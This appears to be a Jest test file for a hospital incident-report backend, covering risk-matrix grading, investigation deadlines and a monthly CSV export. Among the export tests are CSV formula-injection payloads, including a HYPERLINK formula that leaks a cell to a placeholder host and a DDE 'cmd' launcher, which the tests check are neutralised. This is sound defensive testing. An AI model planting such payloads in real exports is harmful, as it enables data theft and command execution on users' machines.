/**
 * In another process zone than the hospital's, so that the device's zone taken for the
 * hospital's shows (jest.processZone.js).
 * @jest-environment-options {"processTimeZone": "America/New_York"}
 */
// What the risk matrix adds to the report records, and the month's recapitulation.
import { parse } from 'csv-parse/sync';

import {
  type Call,
  client,
  dateTimeText,
  loginAdmin,
  newReporter,
  type Session,
  startTestBackend,
  submitReport,
  type TestBackend,
} from './helpers';

/**
 * One backend and its two sessions serve all the tests here, so what a test leaves behind stays
 * unless something removes it. The administrator reads reports and month figures; the reporter
 * sends them.
 */
let backend: TestBackend;
let call: Call;
let admin: Session;
let reporter: Session;

const DAY = 86_400_000;
/** The month of a moment in the hospital's zone (UTC+7), as the archive requests send it. */
const monthOf = (at: number) => {
  // Adding seven hours and then reading the UTC fields gives the hospital's calendar whatever zone
  // the process runs in. 31 January 18:00 UTC becomes 1 February 01:00, so the month is 2.
  // getUTCMonth counts from 0, hence the 1 added below.
  const d = new Date(at + 7 * 3600_000);
  return { month: d.getUTCMonth() + 1, year: d.getUTCFullYear() };
};

beforeAll(async () => {
  backend = await startTestBackend();
  call = client(backend.url);
  admin = await loginAdmin(call);
  reporter = await newReporter(call);
});
afterAll(() => backend.stop());
beforeEach(async () => {
  // The counts and the recapitulation look at a whole month and several tests expect an exact
  // number of rows, so no report may survive from the test before. The sessions stay valid.
  await backend.db.deleteFrom('reports').execute();
});

/** Sends a report and moves its arrival `daysAgo` days back. */
async function report(overrides: Record<string, string>, daysAgo = 0): Promise<number> {
  // The arrival is moved in the database after the report was sent. Only sent_at changes: the
  // incident's time stays as it was sent, so a report moved back this way is no realistic one for
  // the late mark.
  const id = await submitReport(call, reporter, overrides);
  if (daysAgo) {
    await backend.db
      .updateTable('reports')
      .set((eb) => ({ sent_at: eb('sent_at', '-', daysAgo * DAY) }))
      .where('id', '=', id)
      .execute();
  }
  return id;
}

/**
 * Reads as the administrator, so reports of any sender can be fetched in the same way.
 */
const detail = async (id: number) =>
  (await call('GET', `/api/laporan/detail/${id}`, { token: admin.token })).body.data;

describe('risk fields of the report records', () => {
  it('serves the suggested grade, the deadline of an open report and the late mark', async () => {
    // The incident lies one hour back, well short of what counts as late, so the late mark must be
    // false here while the answers give the highest suggestion the tests use.
    const red = await report({
      dampak_insiden_terhadap_pasien: 'Kematian',
      probabilitas: 'Sering',
      waktu_kejadian_insiden: dateTimeText(new Date(Date.now() - 3600_000)),
    });
    const d = await detail(red);
    expect(d).toMatchObject({ saran_grading: 'merah', dilaporkan_terlambat: false });
    // 45 days after the arrival day, passing at midnight in the hospital.
    expect(d.batas_investigasi).toMatch(/^\d{4}-\d{2}-\d{2}T00:00:00\+07:00$/);
    // The rest of the arrival day comes on top of the 45 days. A report arriving at 10:00 has 14
    // hours to midnight, so 45.58 days; one arriving exactly at midnight has 46. Hence above 45
    // and at most 46.
    const days = (Date.parse(d.batas_investigasi) - Date.parse(d.tanggal_laporan_dikirim)) / DAY;
    expect(days).toBeGreaterThan(45);
    expect(days).toBeLessThanOrEqual(46);

    // The day's list must carry the same risk fields as the detail. The new report is at index 0
    // because the table was emptied before the test.
    const today = (await call('GET', '/api/laporan/current/day', { token: admin.token })).body.data;
    expect(today[0]).toMatchObject({
      id_laporan: red,
      saran_grading: 'merah',
      batas_investigasi: d.batas_investigasi,
      dilaporkan_terlambat: false,
    });
  });

  it('gives no suggestion for an unknown answer, and 14 days then', async () => {
    const id = await report({ dampak_insiden_terhadap_pasien: 'Cedera ringan' });
    const d = await detail(id);
    expect(d.saran_grading).toBeNull();
    // The deadline again falls on a midnight, so the difference is 14 days plus what is left of
    // the arrival day: above 14 and at most 15. Rounding up gives 15 at whatever hour the test
    // runs.
    const days = (Date.parse(d.batas_investigasi) - Date.parse(d.tanggal_laporan_dikirim)) / DAY;
    expect(Math.ceil(days)).toBe(15);
  });

  it('marks a report sent three days after the incident as late', async () => {
    // The incident is moved back here instead of the arrival, which stays at the present moment:
    // the late mark compares the two.
    const incident = new Date(Date.now() - 3 * DAY);
    const id = await report({ waktu_kejadian_insiden: dateTimeText(incident) });
    expect((await detail(id)).dilaporkan_terlambat).toBe(true);
  });

  it('serves no deadline once a report is finished', async () => {
    const id = await report({ dampak_insiden_terhadap_pasien: 'Tidak ada cedera' });
    await call('PATCH', `/api/laporan/status/investigasi/${id}`, {
      token: admin.token,
      json: { diinvestigasi_oleh: admin.id_user },
    });
    // A report under investigation still has its deadline. Checking it here shows that the null
    // further down comes from finishing the report, not from the first status change.
    expect((await detail(id)).batas_investigasi).toEqual(expect.any(String));
    await call('PATCH', `/api/laporan/status/selesai/${id}`, {
      token: admin.token,
      json: {
        jenis_insiden: 'Kejadian Tidak Cedera / KTC',
        grading_risiko_kejadian: 'biru',
      },
    });
    // Only the deadline goes when the report is finished; the suggested grade is still served.
    expect(await detail(id)).toMatchObject({ batas_investigasi: null, saran_grading: 'biru' });
  });

  it("counts the month's open reports past their deadline", async () => {
    // Blue: 7 days. Ten days old is past it, three days old is not.
    const blue = { dampak_insiden_terhadap_pasien: 'Tidak ada cedera', probabilitas: 'Jarang' };
    await report(blue, 10);
    await report(blue, 3);
    // The month asked for is that of the older report, since it is the one past its deadline.
    const { month, year } = monthOf(Date.now() - 10 * DAY);
    const counts = (
      await call('GET', `/api/laporan/amount?month=${month}&year=${year}`, { token: admin.token })
    ).body.data;
    // Run on the 20th, both reports fall in the month asked for and the total is 2. Run on the
    // 8th, the older one lies in the month before and the total is 1. The overdue count is 1
    // either way. They are a week apart, so comparing the month without the year is enough.
    const sameMonth = monthOf(Date.now() - 3 * DAY).month === month;
    expect(counts.jumlah_lewat_batas_investigasi).toBe(1);
    expect(counts.jumlah_keseluruhan).toBe(sameMonth ? 2 : 1);
  });
});

describe("the month's recapitulation", () => {
  // The default is evaluated at each call, so a path without an argument asks for the hospital's
  // current month, where reports just sent arrive.
  const path = (at = Date.now()) => {
    const { month, year } = monthOf(at);
    return `/api/laporan/rekap?month=${month}&year=${year}`;
  };

  it('downloads one row per report under the detail labels, quoted by the CSV rules', async () => {
    // One text with a comma, double quotes, a line break and a character outside the basic plane,
    // so that quoting, quote doubling and UTF-8 are tried together.
    const tricky = 'Jatuh, lalu "pingsan"\nbaris kedua 😷';
    const id = await report({
      insiden: tricky,
      dampak_insiden_terhadap_pasien: 'Kematian',
      probabilitas: 'Sering',
    });
    const res = await call('GET', path(), { token: admin.token });
    expect(res.status).toBe(200);
    // The text of a fetch drops the byte-order mark; the bytes keep it.
    const raw = await fetch(backend.url + path(), {
      headers: { authorization: `Bearer ${admin.token}` },
    });
    expect([...new Uint8Array(await raw.arrayBuffer()).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(res.headers.get('content-type')).toBe('text/csv; charset=utf-8');
    expect(res.headers.get('cache-control')).toBe('no-store');
    expect(res.headers.get('content-disposition')).toMatch(
      /^attachment; filename="rekap-laporan-\d{4}-\d{2}\.csv"$/,
    );
    // Separated by ";" unless asked otherwise, as a spreadsheet set to Indonesian splits.
    expect(res.text.startsWith('Nomor Laporan;Tanggal Laporan Dikirim;Nama Pasien;')).toBe(true);
    // A plain split at CR LF also cuts inside a quoted field. That does no harm here, because only
    // the header and the first columns of the record, which come before the text with the line
    // break, are looked at.
    const lines = res.text.split('\r\n');
    expect(lines[0]).toContain(
      ';Status;Jenis Insiden;Grading Laporan;Saran Grading (Matriks Risiko);Batas Investigasi',
    );
    expect(lines[1]).toMatch(new RegExp(`^${id};\\d{2}/\\d{2}/\\d{4} \\d{2}:\\d{2};Budi Santoso;`));
    // A form sends line breaks as CR LF; the file keeps them inside the quoted field.
    expect(res.text).toMatch(/"Jatuh, lalu ""pingsan""\r?\nbaris kedua 😷"/);
    // The two empty fields are the incident type and the grade, which a queued report does not
    // have yet; the suggestion from the matrix follows them.
    expect(res.text).toContain(';dalam antrian;;;merah;');
  });

  /** The month's file read back as a spreadsheet would: its records, header first. */
  async function recapRecords(): Promise<string[][]> {
    const res = await call('GET', path(), { token: admin.token });
    expect(res.status).toBe(200);
    // A spreadsheet ends a row at any line break outside quotes, not only at CR LF.
    return parse(res.text, {
      bom: true,
      delimiter: ';',
      record_delimiter: ['\r\n', '\n', '\r'],
    });
  }

  it('keeps every line break inside its field, LF, CR and CR LF alike', async () => {
    const texts = {
      insiden: 'Pasien jatuh\nbaris kedua',
      kronologis_insiden: 'Pagi hari\rlalu siang',
      tindak_lanjut_setelah_kejadian_dan_hasil: 'Diperiksa\r\nlalu dirawat',
    };
    for (let i = 0; i < 3; i++) {
      // Three equal reports, so that a line break that escaped its field would add records or
      // shorten rows, and show in the row count or the row length.
      const id = await report({});
      // As a phone sends them: a form in a browser would turn each into CR LF on the way.
      await backend.db.updateTable('reports').set(texts).where('id', '=', id).execute();
    }
    const [header, ...rows] = await recapRecords();
    expect(rows).toHaveLength(3);
    for (const row of rows) {
      expect(row).toHaveLength(header.length);
      expect(row[header.indexOf('Insiden')]).toBe(texts.insiden);
      expect(row[header.indexOf('Kronologis Insiden')]).toBe(texts.kronologis_insiden);
    }
    expect(rows[0]).toContain(texts.tindak_lanjut_setelah_kejadian_dan_hasil);
  });

  it.each([
    ['a formula', '=HYPERLINK("http://contoh.invalid/?d="&B2,"Klik")'],
    ['a plus', '+62 812'],
    ['a minus', '-1+1'],
    ['an at sign', '@SUM(1+1)*cmd|"/c calc"!A0'],
    ['a tab', '\t=1+1'],
    ['a carriage return', '\r=1+1'],
    ['a full-width equals sign', '\uff1d1+1'],
    ['a full-width plus', '\uff0b1'],
    ['a full-width minus', '\uff0d1'],
    ['a full-width at sign', '\uff20A1'],
  ])('writes a text that starts with %s as text, behind an apostrophe', async (_, text) => {
    // The text is put straight into the database, so exactly these characters reach the file,
    // whatever the form or the report request would do to them.
    const id = await report({});
    await backend.db
      .updateTable('reports')
      .set({ nama_pasien: text })
      .where('id', '=', id)
      .execute();
    const [header, row] = await recapRecords();
    // The apostrophe is put in front and the text after it stays unchanged, including a leading
    // tab or carriage return.
    expect(row[header.indexOf('Nama Pasien')]).toBe(`'${text}`);
    // The report number still being first shows that the quotes, commas and carriage return of
    // these texts did not break the row apart.
    expect(row[0]).toBe(String(id));
  });

  it('writes a month larger than one read of the database whole, each report once and in order', async () => {
    // The first report goes the normal way, so the copies have every column filled as the backend
    // fills it. The copies leave out the id, and the database gives each its own.
    const first = await report({});
    // 600 more of the same report, straight into the database.
    const { id: _, ...row } = await backend.db
      .selectFrom('reports')
      .selectAll()
      .where('id', '=', first)
      .executeTakeFirstOrThrow();
    await backend.db
      .insertInto('reports')
      .values(Array.from({ length: 600 }, () => row))
      .execute();
    const res = await call('GET', path(), { token: admin.token });
    // Written as it is read: no length known beforehand.
    expect(res.headers.get('transfer-encoding')).toBe('chunked');
    const [, ...rows] = parse(res.text, { bom: true, delimiter: ';' }) as string[][];
    const ids = rows.map((r) => Number(r[0]));
    expect(ids).toHaveLength(601);
    // sort changes its array in place, so a copy is sorted; sorting ids itself would make the
    // comparison hold for any order.
    expect(ids).toEqual([...ids].sort((a, b) => a - b));
    // The order check alone would accept the same id twice in a row, as a page read with an
    // overlap would give. 601 different ids rule that out.
    expect(new Set(ids).size).toBe(601);
  });

  it.each([
    ['";" by default', ';', ''],
    ['";" asked for as it stands', ';', '&sep=;'],
    ['";" asked for encoded', ';', '&sep=%3B'],
    ['"," asked for', ',', '&sep=%2C'],
  ])('separates the fields by %s, quoting a field that holds one', async (_, sep, query) => {
    const id = await report({});
    // The name holds both separators, so it needs quotes in each of the cases. Parsing checks that
    // the value comes back whole; the raw text below checks that the quotes are really there.
    const name = 'Budi; Santoso, Jr.';
    await backend.db
      .updateTable('reports')
      .set({ nama_pasien: name })
      .where('id', '=', id)
      .execute();
    const res = await call('GET', path() + query, { token: admin.token });
    expect(res.status).toBe(200);
    const [header, row] = parse(res.text, { bom: true, delimiter: sep }) as string[][];
    expect(header).toHaveLength(27);
    expect(row).toHaveLength(27);
    expect(row[header.indexOf('Nama Pasien')]).toBe(name);
    expect(res.text.split('\r\n')[1]).toContain(`${sep}"${name}"${sep}`);
  });

  // A tab, another character, a doubled separator and a word: whatever is neither ";" nor "," in
  // this list must be answered with 400, not replaced by the default.
  it.each(['%09', '|', ';;', 'semicolon'])('refuses the separator %s', async (sep) => {
    expect((await call('GET', `${path()}&sep=${sep}`, { token: admin.token })).status).toBe(400);
  });

  it('holds the header alone for a month without reports', async () => {
    const res = await call('GET', '/api/laporan/rekap?month=1&year=2024', { token: admin.token });
    // Tests here send reports at the present time, so January 2024 has none. A line end after the
    // header would leave an empty last piece, which filter(Boolean) drops.
    expect(res.text.split('\r\n').filter(Boolean)).toHaveLength(1);
  });

  it.each([
    ['a reporter', () => reporter.token, 403],
    ['no session', () => null, 401],
  ])('is refused to %s', async (_, token, status) => {
    expect((await call('GET', path(), { token: token() })).status).toBe(status);
  });
});
